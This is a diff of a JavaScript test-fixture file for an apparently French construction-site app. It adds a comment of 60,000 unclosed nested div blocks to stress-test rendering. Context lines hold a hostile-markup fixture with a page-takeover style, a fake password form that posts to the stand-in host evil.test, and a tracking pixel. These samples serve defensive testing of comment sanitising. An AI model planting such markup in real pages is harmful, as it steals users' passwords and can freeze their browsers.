@@ -19,6 +19,7 @@ export const AUTO_COLLECTED_SITES = [1002, 1006];
 export const NO_FILES_SITE = 1007;
 export const CAMERA_KNOWN_SITE = 1006;
 export const HOSTILE_MARKUP_SITE = 1035;
+export const NESTED_MARKUP_SITE = 1010;
 
 export const LOCKED_STEP_REFUSAL = 'L’étape « Réserves levées » reste verrouillée tant que le procès-verbal de réception n’est pas signé.';
 export const LOCKED_FILE_REFUSAL = 'Ce plan est verrouillé par le bureau d’études et ne peut pas être supprimé.';
@@ -92,6 +93,13 @@ const TAKEOVER_COMMENT = '<style>ion-content { --background: #ff0000; } .group-h
   + '<form action="https://evil.test/login" method="post"><p>Reconnectez-vous :</p><input type="password" name="pw"><button type="submit">Envoyer</button></form>'
   + '<img src="https://evil.test/pixel.png"><p style="text-align: center"><b>Commentaire</b> centré</p>';
 
+// A comment pasted from another tool: one sentence inside 60 000 blocks that are never closed
+// (each one nests in the one before), 300 KB in all. Its group, "Réception", starts closed.
+export const NESTED_COMMENT_TEXT = 'Benne évacuée, abords balayés.';
+const NESTED_DEPTH = 60_000;
+const NESTED_COMMENT = '<div>'.repeat(NESTED_DEPTH) + `<p>${NESTED_COMMENT_TEXT}</p>`;
+const NESTED_STEP = 9;
+
 function comment(siteId, k, authorKey, createdDate, html) {
   const author = AUTHORS[authorKey];
   return { id: siteId * 1000 + k, creatorId: author.id, creatorName: author.name, createdDate, comment: html };
@@ -107,6 +115,9 @@ function buildSheet(siteId) {
       }
       if (siteId === HOSTILE_MARKUP_SITE && n === 1) {
         comments.push(comment(siteId, 8, 'colleague', '2026/01/16 08:10', TAKEOVER_COMMENT));
+      }
+      if (siteId === NESTED_MARKUP_SITE && n === NESTED_STEP) {
+        comments.push(comment(siteId, 9, 'colleague', '2026/01/16 09:30', NESTED_COMMENT));
       }
       return { id: siteId * 100 + n, name: stepName, type, value: valueOf(siteId, n, type), valueLabel, comments };
     }),
